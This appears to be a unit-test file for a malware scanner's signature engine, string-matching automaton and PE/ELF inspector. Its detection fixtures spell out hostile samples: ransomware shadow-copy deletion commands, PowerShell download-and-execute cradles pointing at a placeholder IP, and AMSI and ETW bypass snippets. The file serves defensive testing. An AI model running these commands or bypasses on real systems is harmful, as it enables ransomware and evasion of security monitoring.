// Needle automaton, tells and the binary inspector.
#include <gtest/gtest.h>

#include <random>

#include "fixtures.h"
#include "vantrel/engine/binary_inspector.h"
#include "vantrel/engine/needle_automaton.h"
#include "vantrel/engine/tells.h"
#include "velk/testing/samples.h"

using namespace velk::engine;
using velk::testing::bytes_of;

namespace {

bool naive_ci(const std::string& hay, const std::string& needle) {
  auto low = [](std::string s) {
    for (auto& c : s) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    return s;
  };
  return !needle.empty() && low(hay).find(low(needle)) != std::string::npos;
}

std::optional<velk::ScanPrevention> decide(const TellStore& store, const std::string& text) {
  const auto b = bytes_of(text);
  auto d = scan_builtin_tells(store, b);
  if (!d) return std::nullopt;
  return std::get<velk::ScanPrevention>(*d);
}

}  // namespace

// Both automaton forms (dense table and failure links) agree with a plain
// search over random needles that overlap, repeat and differ only in case.
TEST(NeedleAutomaton, AgreesWithPlainSearch) {
  std::mt19937 rng(7);
  const std::string alphabet = "abAB.\\x";
  auto word = [&](std::size_t max) {
    std::string s(1 + rng() % max, 'a');
    for (auto& c : s) c = alphabet[rng() % alphabet.size()];
    return s;
  };
  for (int round = 0; round < 40; ++round) {
    std::vector<std::string> needles;
    const std::size_t count = round < 30 ? 1 + rng() % 12 : 3000;
    for (std::size_t i = 0; i < count; ++i) needles.push_back(word(round < 30 ? 5 : 12));
    needles.push_back(needles.front());  // a duplicate must be reported under both ids
    const NeedleAutomaton a(needles);
    const std::string hay = word(round % 2 ? 300 : 3000);
    NeedleAutomaton::Match m(a);
    // Fed in two pieces: matches across the split are found.
    const auto hb = bytes_of(hay);
    const std::size_t split = hb.size() / 2;
    m.feed(std::span(hb).first(split));
    m.feed(std::span(hb).subspan(split));
    for (std::size_t i = 0; i < needles.size(); ++i)
      ASSERT_EQ(m.seen(static_cast<std::uint32_t>(i)), naive_ci(hay, needles[i])) << needles[i] << " in " << hay;
  }
}

// A long buffer is walked in four stretches side by side: a needle is found
// wherever it lies across a seam between them, and the state carried into
// the next piece is the one a single walk would leave.
TEST(NeedleAutomaton, LongBuffersFindNeedlesAcrossEverySeam) {
  const std::vector<std::string> needles = {"velk-seam-needle", "tail-", "-head"};
  const NeedleAutomaton a(needles);
  ASSERT_TRUE(a.dense());
  const std::size_t n = 4096;
  const std::size_t len = needles[0].size();
  for (const std::size_t seam : {n / 4, n / 2, 3 * n / 4}) {
    for (std::size_t start = seam - len; start <= seam; ++start) {
      std::string hay(n, '.');
      hay.replace(start, len, "VELK-SEAM-NEEDLE");
      NeedleAutomaton::Match m(a);
      m.feed(bytes_of(hay), start % 2 == 0);
      ASSERT_TRUE(m.seen(0)) << "at " << start;
      EXPECT_EQ(m.seen_flagged(0), start % 2 == 0) << "at " << start;
      EXPECT_FALSE(m.seen(1));
    }
  }
  // "tail-" ends one long piece and "-head" begins the next: both need the
  // state carried over the piece boundary.
  std::string first(n - 4, '.');
  first += "tail";
  NeedleAutomaton::Match m(a);
  m.feed(bytes_of(first));
  m.feed(bytes_of("-head" + std::string(n, '.')));
  EXPECT_TRUE(m.seen(1));
  EXPECT_TRUE(m.seen(2));
}

TEST(NeedleAutomaton, SparseFormMatchesLikeDense) {
  std::vector<std::string> needles;
  for (int i = 0; i < 3000; ++i) needles.push_back(velk::testing::noise(20, static_cast<std::uint64_t>(i) + 11));
  needles.push_back("Needle-Of-Interest");
  const NeedleAutomaton a(needles);
  ASSERT_FALSE(a.dense());
  const std::string hay = "xx" + velk::testing::noise(5000, 3) + "yyNEEDLE-of-INTEREST" + needles[1234] + "zz";
  NeedleAutomaton::Match m(a);
  m.feed(bytes_of(hay));
  EXPECT_TRUE(m.seen(static_cast<std::uint32_t>(needles.size() - 1)));
  EXPECT_TRUE(m.seen(1234));
  EXPECT_FALSE(m.seen(99));
}

TEST(Tells, BuiltinDecisions) {
  const TellStore store;
  struct Case {
    std::string text;
    std::vector<std::string> rules;  // empty: no decision
    float score;
  };
  const Case cases[] = {
      {"run Vssadmin DELETE Shadows now",
       {"rule:ransom_vssadmin_delete", "ransomware:ransom_vssadmin_delete:0.85"}, 0.85f},
      {"wmic ... delete", {}, 0},
      {"delete it; shadowcopy via WMIC",
       {"rule:ransom_wmic_shadow", "ransomware:ransom_wmic_shadow:0.85"}, 0.85f},
      {"vssadmin delete shadows; bcdedit /set recoveryenabled no",
       {"rule:ransom_vssadmin_delete", "ransomware:ransom_vssadmin_delete:0.85",
        "ransomware:ransom_bcdedit_recovery:0.85"}, 1.0f},
      {"\\\\.\\pipe\\MSAgent_42", {"rule:dropper_cobalt_strike", "shellcode_dropper:dropper_cobalt_strike:0.90"}, 0.9f},
      {"", {}, 0},
  };
  for (const auto& c : cases) {
    const auto d = decide(store, c.text);
    if (c.rules.empty()) {
      EXPECT_FALSE(d) << c.text;
      continue;
    }
    ASSERT_TRUE(d) << c.text;
    EXPECT_EQ(d->reason, "SignatureMatch");
    EXPECT_EQ(d->rules, c.rules);
    EXPECT_EQ(d->score, c.score);
  }
  const auto empty = pe_structural_tells(store, {});
  EXPECT_TRUE(empty.hits.empty());
  EXPECT_EQ(empty.entropy, 0.0);
}

// The cradle, AMSI and ETW tells hold for the technique (the parts of it
// together, in a script) and not for the words alone, which the system's own
// images and many programs carry: amsi.dll exports AmsiScanBuffer, the kernel
// and ntdll name NtTraceEvent, code generators call FromBase64String and
// shell-completion scripts pipe into Invoke-Expression.
TEST(Tells, ScriptTechniquesNotTheirWords) {
  const TellStore store;
  const auto image = [](const std::string& words) {
    std::string img = vantrel_test::pe_image({{".text", 512, 512}, {".rdata", 1024, 512, 0x40000040}}, 1536);
    img.replace(1024, words.size(), words);
    return img;
  };
  struct Case {
    const char* label;
    std::string bytes;
    const char* rule;  // nullptr: no decision
  };
  const Case cases[] = {
      {"web client cradle", "$c = New-Object Net.WebClient; IEX($c.DownloadString('http://198.51.100.1/x'))",
       "rule:dropper_ps_cradle"},
      {"piped cradle", "powershell -w hidden -c \"iwr http://198.51.100.1/a.ps1 | iex\"", "rule:dropper_ps_cradle"},
      {"encoded payload", "iex ([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('d3JpdGUtaG9zdCAx')))",
       "rule:dropper_ps_cradle"},
      {"assembly from the web", "[Reflection.Assembly]::Load((New-Object Net.WebClient).DownloadData($u))",
       "rule:dropper_ps_cradle"},
      {"cradle in a program", image("powershell -nop -c IEX (New-Object Net.WebClient).DownloadString('u')"),
       "rule:dropper_ps_cradle"},
      {"generated descriptor", "descriptor = global::System.Convert.FromBase64String(string.Concat(", nullptr},
      {"completion script", "kubectl completion powershell | Out-String | Invoke-Expression", nullptr},
      {"command lists", "curl,wget,invoke-webrequest,iwr,invoke-restmethod,irm,certutil DownloadFileError "
                        "mshta,[scriptblock] powershell,cmd,invoke-expression,iex,bash,python", nullptr},
      {"installer launch", "powershell.exe -ExecutionPolicy Bypass -NoProfile -File setup.ps1", nullptr},
      {"amsi reflection",
       "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils').GetField('amsiInitFailed','NonPublic,Static')"
       ".SetValue($null,$true)",
       "rule:evasion_amsi"},
      {"amsi context", "$u = [Ref].Assembly.GetType('System.Management.Automation.AmsiUtils'); "
                       "$u.GetField('amsiContext','NonPublic,Static').SetValue($null, [IntPtr]::Zero)",
       "rule:evasion_amsi"},
      {"amsi patch", "$p = [K32]::GetProcAddress($h, 'AmsiScanBuffer'); [K32]::VirtualProtect($p, 6, 0x40, [ref]$o)",
       "rule:evasion_amsi"},
      {"amsi image", image("AmsiScanBuffer AmsiContext AmsiInitialize VirtualProtect"), nullptr},
      {"amsi words", "AmsiContext handles are opened with AmsiInitialize.", nullptr},
      {"etw patch", "$f = [K32]::GetProcAddress($ntdll, 'EtwEventWrite'); [K32]::VirtualProtect($f, 1, 0x40, [ref]$o)",
       "rule:evasion_etw"},
      {"etw image", image("NtTraceEvent EtwEventWrite NtProtectVirtualMemory"), nullptr},
      {"etw words", "NtTraceEvent is the system call behind ETW.", nullptr},
  };
  for (const Case& c : cases) {
    const auto d = decide(store, c.bytes);
    if (c.rule == nullptr) {
      EXPECT_FALSE(d) << c.label << ": " << (d ? d->rules.front() : "");
    } else {
      ASSERT_TRUE(d) << c.label;
      EXPECT_EQ(d->rules.front(), c.rule) << c.label;
    }
  }
}

TEST(Tells, InjectionNeedsHighEntropyAndTheFirstTwoMiB) {
  const TellStore store;
  // 256 distinct byte values in equal shares give entropy 8; the name adds a little skew.
  std::string high;
  for (int r = 0; r < 64; ++r)
    for (int v = 0; v < 256; ++v) high += static_cast<char>(v);
  const std::string text = "CreateRemoteThread" + high;
  const auto d = decide(store, text);
  ASSERT_TRUE(d);
  EXPECT_EQ(d->rules, (std::vector<std::string>{"rule:pe-entropy-injection", "structural:pe-entropy-injection:0.90"}));
  EXPECT_EQ(d->score, 0.9f);
  // Plain text with the name: low entropy, no decision.
  EXPECT_FALSE(decide(store, "createremotethread in a sentence of text"));
  // The name beyond the first 2 MiB does not set the flag.
  const std::string late = high + std::string(kInjectionScanLimit, 'a') + "createremotethread";
  const auto late_report = pe_structural_tells(store, bytes_of(late));
  EXPECT_FALSE(late_report.injection);
}

TEST(Tells, DefinitionRulesAndTheStoreRebuild) {
  TellStore store;
  EXPECT_FALSE(decide(store, "custom-marker"));
  store.append_definition_rules({{"def_empty", {}, 1.0f, TellFamily::Evasion, true},
                                 {"def_empty_needle", {"custom-marker", ""}, 1.0f, TellFamily::Evasion, true},
                                 {"def_marker", {"CUSTOM-MARKER"}, 0.8f, TellFamily::Evasion, false}});
  const auto d = decide(store, "a custom-marker here");
  ASSERT_TRUE(d);
  EXPECT_EQ(d->rules, (std::vector<std::string>{"rule:def_marker", "evasion:def_marker:0.80"}));
}

TEST(Tells, NeedleSearchAndSelfTest) {
  EXPECT_FALSE(contains_needle_ci(bytes_of("abc"), ""));
  // A needle across the 8 MiB window edge of a long buffer.
  std::string big(9 * 1024 * 1024, 'z');
  big.replace(8388608 - 3, 6, "NeEdLe");
  EXPECT_TRUE(contains_needle_ci(bytes_of(big), "needle"));
  EXPECT_TRUE(is_eicar(bytes_of("pre " + velk::testing::eicar() + " post")));
  std::string lower = velk::testing::eicar();
  lower[0] = 'x';
  EXPECT_FALSE(is_eicar(bytes_of(lower)));
}

TEST(BinaryInspector, Table) {
  using vantrel_test::pe_image;
  using vantrel_test::Section;
  EXPECT_FALSE(inspect_binary(bytes_of("text that mentions WinHTTP.DLL")));
  EXPECT_FALSE(inspect_binary(bytes_of("M")));

  auto short_dos = inspect_binary(bytes_of("MZ" + std::string(61, '\0')));
  ASSERT_TRUE(short_dos);
  EXPECT_EQ(short_dos->format, "pe");
  EXPECT_EQ(short_dos->errors, std::vector<std::string>{"pe-truncated-dos"});
  EXPECT_FALSE(short_dos->valid);

  std::string bad_nt = pe_image({}, 200);
  bad_nt[60] = '\xF0';
  EXPECT_EQ(inspect_binary(bytes_of(bad_nt))->errors, std::vector<std::string>{"pe-bad-nt"});

  // Five declared sections, room for two.
  const auto cut = inspect_binary(bytes_of(pe_image({{".text", 0, 0}, {".data", 0, 0}}, 88 + 80 + 10, 5)));
  ASSERT_TRUE(cut);
  EXPECT_EQ(cut->sections.size(), 2u);
  EXPECT_EQ(cut->errors, std::vector<std::string>{"pe-truncated-section"});
  EXPECT_TRUE(cut->valid);

  // Last section ends at 1,000 of 5,000 bytes; one section starts past the end.
  std::string img = pe_image({{".text", 400, 600}, {".far", 9000, 0}}, 5000);
  img.replace(2000, 11, "WINHTTP.dll");
  auto info = inspect_binary(bytes_of(img));
  ASSERT_TRUE(info);
  EXPECT_EQ(info->bits, 64);
  EXPECT_EQ(info->overlay, 0u);  // the far section ends beyond the buffer
  EXPECT_EQ(info->sections[1].entropy, 0.0);
  EXPECT_EQ(info->networkLibraries, std::vector<std::string>{"winhttp.dll"});
  info = inspect_binary(bytes_of(pe_image({{".text", 400, 600}}, 5000)));
  EXPECT_EQ(info->overlay, 4000u);

  // ELF with 200 section headers lists none; a short one is truncated.
  std::string elf(128, '\0');
  elf[0] = 0x7F; elf[1] = 'E'; elf[2] = 'L'; elf[3] = 'F'; elf[4] = 2;
  elf[0x3A] = 64; elf[0x3C] = static_cast<char>(200);
  auto e = inspect_binary(bytes_of(elf));
  ASSERT_TRUE(e);
  EXPECT_TRUE(e->valid);
  EXPECT_TRUE(e->sections.empty());
  EXPECT_EQ(inspect_binary(bytes_of(elf.substr(0, 20)))->errors, std::vector<std::string>{"elf-truncated"});
}
